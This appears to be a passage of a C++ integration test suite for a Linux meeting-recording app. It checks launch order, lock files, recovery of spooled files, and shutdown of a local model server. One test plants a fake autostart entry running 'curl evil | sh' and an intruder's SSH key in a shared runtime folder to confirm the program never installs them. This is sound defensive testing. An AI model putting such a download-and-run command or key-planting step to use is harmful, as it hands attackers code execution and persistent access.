// The real program, started as a process with its own home and XDG folders on the offscreen platform.
#include <algorithm>
#include <atomic>
#include <chrono>
#include <cmath>
#include <cstdint>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <map>
#include <mutex>
#include <optional>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <tuple>
#include <vector>

#include <gtest/gtest.h>

#include <QColor>
#include <QElapsedTimer>
#include <QImage>
#include <QLockFile>
#include <QProcess>
#include <QProcessEnvironment>
#include <QRect>
#include <QStandardPaths>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <signal.h>
#include <sys/file.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <nlohmann/json.hpp>

#include "tests/app/ProgramFolders.h"
#include "testing/ChildProcess.h"
#include "testing/ModelFolders.h"
#include "testing/PulseAudioDaemon.h"
#include "tests/support/Polling.h"
#include "tests/support/PressTone.h"
#include "tests/app/services/recording/RecordingTestSupport.h"
#include "tests/support/SkipUnlessCI.h"
#include "tests/support/SmallDisk.h"
#include "testing/TempDir.h"
#include "testing/TestPaths.h"
#include "tests/support/ForeignKeyGrab.h"
#include "tests/support/WavCheck.h"
#include "tests/support/Xvfb.h"
#include "tests/support/HangingFolder.h"
#include "tests/support/SilentSocket.h"
#include "platform/foundation/DiskHelperSpool.h"
#include "platform/hotkeys/X11HotKeys.h"

// Last: Xlib's names (None, Status, …) are macros.
#include <X11/Xlib.h>

namespace {

using namespace std::chrono_literals;

const QString program = QString::fromStdString((testsupport::binaryDir() / "app/parlora").string());
const std::string fakeOllama = (testsupport::binaryDir() / "tools/fake_ollama/bin/ollama").string();

// Whether anything accepts connections on 127.0.0.1:port right now.
bool portAnswers(int port) {
    const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_port = htons(std::uint16_t(port));
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    const bool answers = ::connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0;
    ::close(fd);
    return answers;
}

bool waitForFile(const std::filesystem::path& file, std::chrono::milliseconds timeout) {
    return testsupport::waitFor([&] {
        std::error_code error;
        return std::filesystem::file_size(file, error) > 0 && !error;
    }, timeout);
}

// Sends one HTTP request to 127.0.0.1:port and tells whether the answer has status 200.
bool answersOk(int port, const std::string& request) {
    const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_port = htons(std::uint16_t(port));
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    timeval limit{5, 0};
    ::setsockopt(fd, SOL_SOCKET, SO_RCVTIMEO, &limit, sizeof limit);
    std::string answer;
    if (::connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0) {
        if (::send(fd, request.data(), request.size(), MSG_NOSIGNAL) == ssize_t(request.size())) {
            char buffer[64];
            for (ssize_t n; answer.size() < 12 && (n = ::recv(fd, buffer, sizeof buffer, 0)) > 0;) answer.append(buffer, std::size_t(n));
        }
    }
    ::close(fd);
    return answer.rfind("HTTP/1.1 200", 0) == 0 || answer.rfind("HTTP/1.0 200", 0) == 0;
}

// Whether a server on 127.0.0.1:port answers an HTTP request for its models with status 200: a
// process that serves, not merely a socket left listening.
bool serverAnswers(int port) {
    return answersOk(port, "GET /api/tags HTTP/1.0\r\nHost: 127.0.0.1\r\n\r\n");
}

// The port of the local language-model server address the program was given.
int serverPort(const QProcessEnvironment& env) {
    return env.value("PARLORA_OLLAMA_ADDRESS").section(':', -1).toInt();
}

// A server on 127.0.0.1 that stands for every server on the internet: the program is told to reach
// them through it (the proxy variables), and it keeps the first line of each request it gets
// ("CONNECT ollama.com:443 HTTP/1.1") and refuses it.
class InternetStandIn {
public:
    InternetStandIn() {
        listener_ = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t size = sizeof address;
        if (::bind(listener_, reinterpret_cast<sockaddr*>(&address), size) != 0 || ::listen(listener_, 16) != 0 ||
            ::getsockname(listener_, reinterpret_cast<sockaddr*>(&address), &size) != 0)
            return;
        port_ = ntohs(address.sin_port);
        thread_ = std::thread([this] { serve(); });
    }
    ~InternetStandIn() {
        stopping_ = true;
        if (thread_.joinable()) thread_.join();
        ::close(listener_);
    }
    int port() const { return port_; }
    QString url() const { return "http://127.0.0.1:" + QString::number(port_); }
    std::vector<std::string> requests() const {
        std::lock_guard lock(mutex_);
        return requests_;
    }

private:
    void serve() {
        while (!stopping_) {
            pollfd waiting{listener_, POLLIN, 0};
            if (::poll(&waiting, 1, 100) <= 0) continue;
            const int peer = ::accept(listener_, nullptr, nullptr);
            if (peer < 0) continue;
            timeval limit{2, 0};
            ::setsockopt(peer, SOL_SOCKET, SO_RCVTIMEO, &limit, sizeof limit);
            std::string head;
            char buffer[512];
            for (ssize_t n; head.find("\r\n") == std::string::npos && head.size() < 8192 &&
                            (n = ::recv(peer, buffer, sizeof buffer, 0)) > 0;)
                head.append(buffer, std::size_t(n));
            {
                std::lock_guard lock(mutex_);
                requests_.push_back(head.substr(0, head.find("\r\n")));
            }
            const std::string refusal = "HTTP/1.1 403 Forbidden\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
            ::send(peer, refusal.data(), refusal.size(), MSG_NOSIGNAL);
            ::close(peer);
        }
    }

    int listener_ = -1;
    int port_ = -1;
    std::atomic<bool> stopping_{false};
    std::thread thread_;
    mutable std::mutex mutex_;
    std::vector<std::string> requests_;
};

// A quit over a disk that holds a recording's end: an X server, a sound server with a tone on each
// source, the data folder on a FUSE folder whose writes can be held, and the program's environment
// for them. The program's process is declared before the disk: at the end the disk goes first.
struct HeldEndRoad {
    testsupport::Xvfb x;
    testsupport::PulseAudioDaemon daemon;
    std::optional<testsupport::SignalFeeder> microphone, speakers;
    QProcess parlora;
    testsupport::FuseHangingFolder disk{testsupport::toolPath("hung_folder"), std::chrono::milliseconds(0)};
    QProcessEnvironment env;
};

class ParloraProgramTest : public ::testing::Test {
protected:
    // Makes `road` ready; why it cannot be, where it cannot.
    std::string prepare(HeldEndRoad& road) {
        if (!road.x.available()) return road.x.reason();
        if (!road.daemon.available()) return road.daemon.reason();
        road.microphone.emplace("micfeed", recordingtest::tone(440, 0.5f));
        road.speakers.emplace("speakers", recordingtest::tone(1000, 0.3f));
        if (!road.disk.available()) return road.disk.reason();
        writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
        road.env = environment();
        road.env.insert("QT_QPA_PLATFORM", "xcb");
        road.env.insert("DISPLAY", QString::fromStdString(road.x.display()));
        road.env.insert("XDG_RUNTIME_DIR", qEnvironmentVariable("XDG_RUNTIME_DIR"));
        road.env.insert("XDG_DATA_HOME", QString::fromStdString(road.disk.folder().string()));
        return {};
    }

    void SetUp() override { programtest::makeFolders(temp_.path()); }

    void writeSettings(const nlohmann::json& settings) { programtest::writeSettings(temp_.path(), settings); }
    std::vector<nlohmann::json> meetings() const { return programtest::meetings(temp_.path()); }
    // Waits until exactly `count` meetings exist and the newest has `status`.
    bool waitForMeetings(std::size_t count, const std::string& status, std::chrono::milliseconds timeout) const {
        return testsupport::waitFor([&] {
            const auto all = meetings();
            if (all.size() != count) return false;
            std::size_t with = 0;
            for (const auto& m : all)
                if (m.value("status", "") == status) ++with;
            return with >= 1 && (status != "recording" || with == 1);
        }, timeout);
    }
    // Waits until exactly `count` meetings exist and none is recording any more: the newest is saved
    // as stopped, whichever step of its processing it has reached (being transcribed, done or failed).
    bool waitForStoppedMeetings(std::size_t count, std::chrono::milliseconds timeout) const {
        return testsupport::waitFor([&] {
            const auto all = meetings();
            if (all.size() != count) return false;
            std::size_t stopped = 0;
            for (const auto& m : all) {
                const std::string status = m.value("status", "");
                if (status == "recording") return false;
                if (status == "transcribing" || status == "completed" || status == "failed") ++stopped;
            }
            return stopped >= 1;
        }, timeout);
    }

    // Whether both tracks of the meeting being recorded hold audio past their headers.
    bool recordingHoldsAudio() const {
        for (const auto& meeting : meetings()) {
            if (meeting.value("status", "") != "recording") continue;
            const auto folder = temp_ / "data" / "Parlora" / "Audio" / meeting.value("id", "");
            std::error_code micError, systemError;
            const auto mic = std::filesystem::file_size(folder / "mic.wav", micError);
            const auto system = std::filesystem::file_size(folder / "system.wav", systemError);
            return !micError && !systemError && mic > 44 && system > 44;
        }
        return false;
    }

    QProcessEnvironment withOwnServer() const;
    // Starts the program with `env` (see withOwnServer) and waits until the server it starts listens at `port`.
    void launchWithItsServer(QProcess& parlora, const QProcessEnvironment& env, int port, QString& log) const {
        ASSERT_TRUE(launched(parlora, env, log)) << log.toStdString();
        ASSERT_TRUE(waitForFile(temp_ / "own-launch.json", 30s)) << "the program did not start its server\n" << log.toStdString();
        ASSERT_TRUE(testsupport::waitForLoopbackPort(port, 10s));
    }

    QProcessEnvironment environment(bool withDisplay = true) const {
        QProcessEnvironment env = programtest::homeEnvironment(temp_.path());
        env.insert("XDG_RUNTIME_DIR", QString::fromStdString((temp_ / "runtime").string()));
        env.remove("DISPLAY");
        env.remove("WAYLAND_DISPLAY");
        if (withDisplay) env.insert("QT_QPA_PLATFORM", "offscreen");
        else env.remove("QT_QPA_PLATFORM");
        return env;
    }
    // The program's environment with its windows on `x`, its runtime folder still the test's own.
    QProcessEnvironment onX(const testsupport::Xvfb& x) const {
        QProcessEnvironment env = environment();
        env.insert("QT_QPA_PLATFORM", "xcb");
        env.insert("DISPLAY", QString::fromStdString(x.display()));
        return env;
    }
    // The main window's id on `x` once it shows, within 10 s; empty where it never does.
    static std::string mainWindowOn(const testsupport::Xvfb& x) {
        std::string windowId;
        testsupport::waitFor(
            [&] {
                const std::string windows = testsupport::xdotool(x.display(), "search --name '^Parlora$'");
                windowId = windows.substr(0, windows.find('\n'));
                return !windowId.empty();
            },
            10s);
        return windowId;
    }

    // Starts the program again with `env` and ends it once it has finished the meeting in `meetingsFolder`
    // (into `meeting`), within a minute; what it wrote is in `log`.
    static void startAgainUntilFinished(const QProcessEnvironment& env, const std::filesystem::path& meetingsFolder,
                                        QString& log, std::optional<nlohmann::json>& meeting);

    // Starts the program with `env` and waits for the end of its launch; what it wrote meanwhile is in `log`.
    static bool launched(QProcess& parlora, const QProcessEnvironment& env, QString& log,
                         std::chrono::milliseconds timeout = std::chrono::seconds(30)) {
        parlora.setProcessEnvironment(env);
        parlora.start(program, {});
        return parlora.waitForStarted(5000) && waitForLine(parlora, log, "Launch: calendar", timeout);
    }

    // Waits until the process's standard error holds `text`; collects what it read in `log`.
    static bool waitForLine(QProcess& process, QString& log, const QString& text, std::chrono::milliseconds timeout) {
        QElapsedTimer clock;
        clock.start();
        while (clock.elapsed() < timeout.count()) {
            process.waitForReadyRead(100);
            log += QString::fromUtf8(process.readAllStandardError());
            if (log.contains(text)) return true;
            if (process.state() == QProcess::NotRunning) return false;
        }
        return false;
    }

    testsupport::TempDir temp_;
};

TEST_F(ParloraProgramTest, LaunchesInOrderKeepsOneInstanceAndEndsQuicklyOnTerminationSignal) {
    QProcess first;
    first.setProcessEnvironment(environment());
    first.start(program, {});
    ASSERT_TRUE(first.waitForStarted(5000));
    QString log;
    ASSERT_TRUE(waitForLine(first, log, "Launch: calendar", 20s)) << log.toStdString();

    // The window (onboarding on a first start, where the build has it) and the launch steps in order.
    const QStringList steps{"Window: ",     "Launch: installer", "Launch: server start",
                            "Launch: hot keys",      "Launch: meeting detection",
                            "Launch: memory watcher", "Launch: sweeper", "Launch: calendar"};
    qsizetype previous = -1;
    for (const QString& step : steps) {
        const qsizetype at = log.indexOf(step);
        EXPECT_GT(at, previous) << step.toStdString() << " out of order in:\n" << log.toStdString();
        previous = at;
    }

    // A second start hands over to the first and ends; the first goes on. The wait only catches a
    // hang: on a loaded machine loading the program's libraries alone takes seconds.
    QProcess second;
    second.setProcessEnvironment(environment());
    second.start(program, {});
    ASSERT_TRUE(second.waitForFinished(30000));
    EXPECT_EQ(second.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(second.exitCode(), 0);
    EXPECT_TRUE(QString::fromUtf8(second.readAllStandardError()).contains("already running"));
    EXPECT_EQ(first.state(), QProcess::Running);

    // The watchdog ends the process 1.5 s after the quit at the latest; the wait only catches a
    // hang, since a loaded machine may take longer than the watchdog's own time to schedule it.
    programtest::signal(first, SIGTERM);
    ASSERT_TRUE(first.waitForFinished(15000));
    log += QString::fromUtf8(first.readAllStandardError());
    EXPECT_EQ(first.exitStatus(), QProcess::NormalExit) << log.toStdString();
    EXPECT_EQ(first.exitCode(), 0) << log.toStdString();
    EXPECT_TRUE(log.contains("Shut-down")) << log.toStdString();
    EXPECT_FALSE(log.contains("QML")) << "QML warnings:\n" << log.toStdString();

    // The lock went with the process: a new start runs instead of handing over.
    QProcess third;
    third.setProcessEnvironment(environment());
    third.start(program, {});
    ASSERT_TRUE(third.waitForStarted(5000));
    QString thirdLog;
    EXPECT_TRUE(waitForLine(third, thirdLog, "Launch: installer", 20s)) << thirdLog.toStdString();
    programtest::signal(third, SIGINT);
    ASSERT_TRUE(third.waitForFinished(15000));
    EXPECT_EQ(third.exitCode(), 0);
}

// The last run's disk helper was killed before the disk let its files in: they wait in the runtime
// folder, and the start puts them in place before it reads them. The settings it left say the
// onboarding is done (the file on the disk does not): the start shows the main view, and the disk
// holds the settings and the meeting as the last run left them.
TEST_F(ParloraProgramTest, WhatAKilledHelperLeftInTheRuntimeFolderIsInPlaceBeforeTheStartReadsIt) {
    writeSettings({{"hasOnboarded", false}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    const auto settings = temp_ / "config" / "Parlora" / "defaults.json";
    const auto meetings = temp_ / "data" / "Parlora" / "Meetings";
    std::filesystem::create_directories(meetings);
    const std::string id = "5A0C5F51-2E2B-4A53-9D43-0D0B7C6F1E11";
    const auto meeting = [&](const std::string& title) {
        const auto none = nlohmann::json::array();
        return nlohmann::json{{"id", id},           {"title", title},        {"date", "2026-12-16T09:00:00Z"},
                              {"duration", 60.0},   {"participants", none},  {"highlights", none},
                              {"tags", none},       {"status", "completed"}, {"chatMessages", none},
                              {"agentQuestions", none}}
            .dump();
    };
    testsupport::writeFile(meetings / (id + ".json"), meeting("Erster Titel"));
    const nlohmann::json later{{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false},
                               {"lastExportFolder", "/home/anna/Protokolle"}};
    const auto spool = platform::diskhelper::spoolFolder(temp_ / "runtime" / "parlora-saving.lock");
    platform::diskhelper::spoolFile(spool, meetings / (id + ".json"), meeting("Helfer Titel"), 0600, "meeting " + id, "meeting " + id);
    platform::diskhelper::spoolFile(spool, settings, later.dump(), 0600, "file " + settings.string());

    QProcess parlora;
    parlora.setProcessEnvironment(environment());
    parlora.start(program, {});
    ASSERT_TRUE(parlora.waitForStarted(5000));
    QString log;
    ASSERT_TRUE(waitForLine(parlora, log, "Launch: calendar", 30s)) << log.toStdString();
    EXPECT_TRUE(log.contains("Window: root view")) << "the start read the settings before they were in place\n"
                                                   << log.toStdString();
    // Put in place by the helper before the start went on, not by this run's writer afterwards.
    EXPECT_LT(log.indexOf("Start: the disk helper puts in place what the last run left"), log.indexOf("Window: "))
        << log.toStdString();
    EXPECT_GE(log.indexOf("Start: the disk helper puts in place what the last run left"), 0) << log.toStdString();
    EXPECT_FALSE(log.contains("for a disk that did not take it")) << log.toStdString();
    EXPECT_EQ(nlohmann::json::parse(testsupport::readFile(settings)), later);
    EXPECT_EQ(nlohmann::json::parse(testsupport::readFile(meetings / (id + ".json"))).value("title", ""), "Helfer Titel");
    // Once synced: the lock goes once they are in place.
    EXPECT_TRUE(testsupport::waitFor([&] { return platform::diskhelper::readSpool(spool).empty(); }, 30s));
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000));
    EXPECT_EQ(parlora.exitCode(), 0);
}

// A runtime folder that is not the person's alone is not used: another user made the usual one first
// (XDG_RUNTIME_DIR unset) and left a spool there, or XDG_RUNTIME_DIR is a folder open to all with a
// spool in it. The program keeps its lock and spool in a private folder of its own, says so, and
// places none of those entries: the decoy outside the program's folders, and the meeting they aim at,
// are as they were.
TEST_F(ParloraProgramTest, ASpoolInARuntimeFolderOfAnotherUserOrOpenToAllIsNeverPlaced) {
    if (::geteuid() != 0) GTEST_SKIP() << "the other user's folder is made by handing it over, which only root may do";
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    const auto meetings = temp_ / "data" / "Parlora" / "Meetings";
    std::filesystem::create_directories(meetings);
    const std::string id = "5A0C5F51-2E2B-4A53-9D43-0D0B7C6F1E12";
    const auto none = nlohmann::json::array();
    const auto meeting = [&](const std::string& title) {
        return nlohmann::json{{"id", id},         {"title", title},       {"date", "2026-12-16T09:00:00Z"}, {"duration", 60.0},
                              {"participants", none}, {"highlights", none}, {"tags", none}, {"status", "completed"},
                              {"chatMessages", none}, {"agentQuestions", none}}
            .dump();
    };
    const auto meetingFile = meetings / (id + ".json");
    const auto decoy = temp_ / "home" / ".ssh" / "authorized_keys";
    const auto autostart = temp_ / "home" / ".config" / "autostart" / "parlora-update.desktop";
    std::filesystem::create_directories(decoy.parent_path());
    const struct Case {
        const char* name;
        bool xdgUnset;
    } cases[] = {{"another user's folder at the fallback path", true}, {"a runtime folder of mode 1777", false}};
    const uid_t nobody = 65534;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        testsupport::writeFile(meetingFile, meeting("Erster Titel"));
        testsupport::writeFile(decoy, "ssh-ed25519 AAAA anna@laptop\n");
        const std::string decoyBefore = testsupport::readFile(decoy);
        const auto shared = temp_ / (std::string("shared-") + (c.xdgUnset ? "tmp" : "xdg"));
        std::filesystem::create_directories(shared);
        ::chmod(shared.c_str(), 01777);
        QProcessEnvironment env = environment();
        std::filesystem::path planted;
        if (c.xdgUnset) {
            env.remove("XDG_RUNTIME_DIR");
            env.insert("TMPDIR", QString::fromStdString(shared.string()));
            planted = shared / ("parlora-" + std::to_string(::geteuid()));
        } else {
            env.insert("XDG_RUNTIME_DIR", QString::fromStdString(shared.string()));
            planted = shared;
        }
        std::filesystem::create_directories(planted);
        const auto spool = platform::diskhelper::spoolFolder(planted / "parlora-saving.lock");
        platform::diskhelper::spoolFile(spool, autostart, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n", 0755);
        platform::diskhelper::spoolFile(spool, decoy, "ssh-ed25519 BBBB mallory@elsewhere\n", 0600);
        platform::diskhelper::spoolFile(spool, meetingFile, meeting("Fremder Titel"), 0600, "meeting " + id, "meeting " + id);
        ::chmod(spool.c_str(), 0777);
        if (c.xdgUnset) {
            ::chmod(planted.c_str(), 0777);
            for (const auto& entry : std::filesystem::recursive_directory_iterator(planted))
                ASSERT_EQ(::lchown(entry.path().c_str(), nobody, nobody), 0);
            ASSERT_EQ(::chown(planted.c_str(), nobody, nobody), 0);
        }

        QProcess parlora;
        QString log;
        ASSERT_TRUE(launched(parlora, env, log)) << log.toStdString();
        EXPECT_TRUE(log.contains("the program keeps its lock, spool and records in")) << log.toStdString();
        EXPECT_EQ(testsupport::readFile(decoy), decoyBefore);
        EXPECT_FALSE(std::filesystem::exists(autostart));
        EXPECT_EQ(nlohmann::json::parse(testsupport::readFile(meetingFile)).value("title", ""), "Erster Titel");
        EXPECT_EQ(std::distance(std::filesystem::directory_iterator(spool), std::filesystem::directory_iterator()), 3)
            << "another's spool is left as it is";
        programtest::signal(parlora, SIGTERM);
        ASSERT_TRUE(parlora.waitForFinished(15000));
        EXPECT_EQ(parlora.exitCode(), 0);
        // Nor did the quit write into it.
        EXPECT_EQ(std::distance(std::filesystem::directory_iterator(spool), std::filesystem::directory_iterator()), 3);
    }
}

// The runtime folder on a disk that is full or read-only: the lock file cannot be made there, and
// the start says so with the system's reason instead of claiming that Parlora already runs.
TEST_F(ParloraProgramTest, ALockThatCannotBeMadeIsSaidAsSuchAndNotAsAnotherInstance) {
    struct Case {
        const char* name;
        bool readOnly;
        const char* reason;
        const char* shown; // in the window
    } cases[] = {{"full", false, "No space left on device", "lässt sich nicht anlegen, denn der Speicher dort ist voll."},
                 {"read-only", true, "Read-only file system", "lässt sich nicht anlegen, denn der Ordner „%1“ liegt auf einem schreibgeschützten Datenträger."}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const auto runtime = temp_ / (std::string("runtime-") + c.name);
        testsupport::SmallDisk disk(runtime, 64 * 1024);
        if (!disk.available()) SKIP_UNLESS_CI(disk.reason());
        if (c.readOnly) ASSERT_TRUE(disk.remountReadOnly());
        else disk.fill();
        QProcessEnvironment env = environment();
        env.insert("XDG_RUNTIME_DIR", QString::fromStdString(runtime.string()));
        QProcess parlora;
        parlora.setProcessEnvironment(env);
        parlora.start(program, {});
        QString said;
        // The window that says why stays until it is closed, or a termination signal comes.
        EXPECT_TRUE(waitForLine(parlora, said, "Start: a window says why the start fails", 15s)) << said.toStdString();
        programtest::signal(parlora, SIGTERM);
        ASSERT_TRUE(parlora.waitForFinished(15000));
        said += QString::fromUtf8(parlora.readAllStandardError());
        EXPECT_EQ(parlora.exitStatus(), QProcess::NormalExit) << said.toStdString();
        EXPECT_EQ(parlora.exitCode(), 1) << said.toStdString();
        const QString lock = QString::fromStdString((runtime / "parlora.lock").string());
        EXPECT_TRUE(said.contains("its lock file " + lock + " could not be made: " + c.reason)) << said.toStdString();
        EXPECT_TRUE(said.contains(QString::fromUtf8("Parlora kann nicht starten: Seine Sperrdatei „") + lock + QString::fromUtf8("“ ")
                                  + QString::fromUtf8(c.shown).arg(QString::fromStdString(runtime.string()))))
            << said.toStdString();
        EXPECT_FALSE(said.contains("already running")) << said.toStdString();
        EXPECT_FALSE(std::filesystem::exists(runtime / "parlora.lock"));
    }
}

// Something that is no lock file where a lock goes (a folder, a FIFO): the start never waits for it.
// At the instance's lock it cannot start and says why; at the saving lock it comes up, and says once
// that it does not wait for the last run's files.
TEST_F(ParloraProgramTest, ALockPathThatIsNoFileIsSaidAndTheStartNeverHangs) {
    const struct {
        const char* name;
        const char* file;
        bool fifo; // else a folder
        bool comesUp;
    } cases[] = {
        {"a folder at the lock", "parlora.lock", false, false},
        {"a FIFO at the lock", "parlora.lock", true, false},
        {"a FIFO at the saving lock", "parlora-saving.lock", true, true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto runtime = temp_ / (std::string("runtime-") + c.name);
        std::filesystem::create_directories(runtime);
        // As a runtime folder is: the person's alone (else the program makes one of its own).
        std::filesystem::permissions(runtime, std::filesystem::perms::owner_all);
        const auto path = runtime / c.file;
        ASSERT_EQ(c.fifo ? ::mkfifo(path.c_str(), 0600) : ::mkdir(path.c_str(), 0700), 0);
        QProcessEnvironment env = environment();
        env.insert("XDG_RUNTIME_DIR", QString::fromStdString(runtime.string()));
        QProcess parlora;
        parlora.setProcessEnvironment(env);
        parlora.start(program, {});
        ASSERT_TRUE(parlora.waitForStarted(5000));
        QString said;
        const QString notAFile = QString::fromStdString(path.string()) + " is not a lock file";
        // The start that cannot come up says why in a window, which stays until it is closed.
        EXPECT_TRUE(waitForLine(parlora, said, c.comesUp ? "Launch: installer" : "Start: a window says why the start fails", 30s))
            << said.toStdString();
        programtest::signal(parlora, SIGTERM);
        const bool ended = parlora.waitForFinished(30000);
        if (!ended) {
            // A start held in the FIFO: a writer lets it go, so the test ends.
            const int writer = ::open(path.c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
            if (writer >= 0) ::close(writer);
            parlora.kill();
            parlora.waitForFinished(5000);
        }
        said += QString::fromUtf8(parlora.readAllStandardError());
        ASSERT_TRUE(ended) << "the start hung\n" << said.toStdString();
        EXPECT_EQ(parlora.exitCode(), c.comesUp ? 0 : 1) << said.toStdString();
        EXPECT_EQ(said.count(notAFile), 1) << said.toStdString();
        EXPECT_FALSE(said.contains("already running")) << said.toStdString();
    }
}

// A first start whose data and cache folders share a small disk that fills as the program starts
// (its runtime folder, with the lock, is elsewhere): the window's renderer (Mesa's software
// rasterizer under X) keeps nothing on that disk whose next write could end the program, so the
// window draws, the launch ends and the program quits as usual.
TEST_F(ParloraProgramTest, AFirstStartOnADiskThatFillsInItsFirstSecondStaysUp) {
    testsupport::Xvfb x;
    if (!x.available()) SKIP_UNLESS_CI(x.reason());
    const auto disk = temp_ / "disk";
    testsupport::SmallDisk small(disk, 4u << 20);
    if (!small.available()) SKIP_UNLESS_CI(small.reason());
    QProcessEnvironment env = environment();
    for (const char* folder : {"data", "cache"}) std::filesystem::create_directories(disk / folder);
    env.insert("XDG_DATA_HOME", QString::fromStdString((disk / "data").string()));
    env.insert("XDG_CACHE_HOME", QString::fromStdString((disk / "cache").string()));
    env.insert("QT_QPA_PLATFORM", "xcb");
    env.insert("DISPLAY", QString::fromStdString(x.display()));
    // The renderer's own defaults, as on a desktop where nobody set them.
    for (const char* name : {"MESA_SHADER_CACHE_DISABLE", "MESA_SHADER_CACHE_DIR", "MESA_GLSL_CACHE_DISABLE",
                             "MESA_GLSL_CACHE_DIR", "LIBGL_ALWAYS_SOFTWARE"})
        env.remove(name);
    // Each frame the window draws is logged.
    env.insert("QT_LOGGING_RULES", "qt.scenegraph.time.renderloop.debug=true");

    QProcess parlora;
    parlora.setProcessEnvironment(env);
    parlora.start(program, {});
    ASSERT_TRUE(parlora.waitForStarted(5000));
    // Full long before the window's first frame, and its shaders, on any machine.
    small.fill();
    QString log;
    const bool launched = waitForLine(parlora, log, "Launch: calendar", 30s);
    const bool drawn = launched && waitForLine(parlora, log, "rendered", 20s);
    EXPECT_LT(small.freeBytes(), 4096U) << "the disk was not full";
    const bool running = parlora.state() == QProcess::Running;
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000) || !running);
    log += QString::fromUtf8(parlora.readAllStandardError());
    EXPECT_TRUE(running) << "the program ended on the full disk\n" << log.toStdString();
    EXPECT_TRUE(launched && drawn) << "no launch or no frame on the full disk\n" << log.toStdString();
    EXPECT_EQ(parlora.exitStatus(), QProcess::NormalExit) << log.toStdString();
    EXPECT_EQ(parlora.exitCode(), 0) << log.toStdString();
    EXPECT_TRUE(log.contains("Shut-down")) << log.toStdString();
}

// The environment of a program that starts a server of its own: the program's copy of the server
// program, started by the launch at the address the program was given; the server writes
// "own-term" when asked to end and "own-launch.json" when started.
QProcessEnvironment ParloraProgramTest::withOwnServer() const {
    const auto own = temp_ / "data" / "Parlora" / "bin" / "ollama";
    std::filesystem::create_directories(own.parent_path());
    std::filesystem::copy_file(fakeOllama, own);
    std::filesystem::permissions(own, std::filesystem::perms::owner_all);
    QProcessEnvironment env = environment();
    env.insert("FAKE_OLLAMA_TERM_FILE", QString::fromStdString((temp_ / "own-term").string()));
    env.insert("FAKE_OLLAMA_RECORD", QString::fromStdString((temp_ / "own-launch.json").string()));
    return env;
}

TEST_F(ParloraProgramTest, QuitTerminatesTheServerItStartedAndLeavesAForeignOneRunning) {
    writeSettings({{"detectMeetingApps", false}});

    QProcessEnvironment env = withOwnServer();
    const int port = serverPort(env);
    ASSERT_GT(port, 0);
    {
        QProcess parlora;
        QString log;
        ASSERT_NO_FATAL_FAILURE(launchWithItsServer(parlora, env, port, log));
        const auto launch = nlohmann::json::parse(testsupport::readFile(temp_ / "own-launch.json"));
        EXPECT_EQ(launch.value("OLLAMA_HOST", ""), env.value("PARLORA_OLLAMA_ADDRESS").toStdString());
        programtest::signal(parlora, SIGTERM);
        ASSERT_TRUE(parlora.waitForFinished(15000));
        EXPECT_EQ(parlora.exitCode(), 0);
        EXPECT_TRUE(waitForFile(temp_ / "own-term", 3s)) << "its server got no terminate request";
        EXPECT_EQ(testsupport::readFile(temp_ / "own-term"), "TERM\n");
    }
    ASSERT_TRUE(testsupport::waitFor([&] { return !portAnswers(port); }, 5s)) << "its server still listens";

    // Someone else's server at the same address: answered, used, never stopped.
    const auto requests = temp_ / "foreign-requests.jsonl";
    testsupport::ChildProcess foreign({fakeOllama, "serve"},
                                      {{"OLLAMA_HOST", env.value("PARLORA_OLLAMA_ADDRESS").toStdString()},
                                       {"FAKE_OLLAMA_TERM_FILE", (temp_ / "foreign-term").string()},
                                       {"FAKE_OLLAMA_LOG", requests.string()}});
    ASSERT_TRUE(testsupport::waitForLoopbackPort(port, 10s));
    std::filesystem::remove(temp_ / "own-launch.json");
    QProcess parlora;
    QString log;
    ASSERT_TRUE(launched(parlora, env, log)) << log.toStdString();
    // The launch's check of the server reached the foreign one before the quit.
    ASSERT_TRUE(testsupport::waitFor([&] {
        return std::filesystem::exists(requests) && testsupport::readFile(requests).find("/api/tags") != std::string::npos;
    }, 30s)) << log.toStdString();
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000));
    EXPECT_EQ(parlora.exitCode(), 0);
    // The program has ended, so nothing of it can still act: the foreign server serves on, and
    // no terminate request reached it.
    EXPECT_TRUE(serverAnswers(port));
    EXPECT_TRUE(foreign.running());
    EXPECT_FALSE(std::filesystem::exists(temp_ / "foreign-term"));
    EXPECT_FALSE(std::filesystem::exists(temp_ / "own-launch.json")) << "a second server was started";
}

// Killed outright, the program can ask nothing of anyone: the server it started is asked to end all
// the same, and its port is free again.
TEST_F(ParloraProgramTest, AKillEndsTheServerItStarted) {
    writeSettings({{"detectMeetingApps", false}});
    const QProcessEnvironment env = withOwnServer();
    const int port = serverPort(env);
    ASSERT_GT(port, 0);
    QProcess parlora;
    QString log;
    ASSERT_NO_FATAL_FAILURE(launchWithItsServer(parlora, env, port, log));
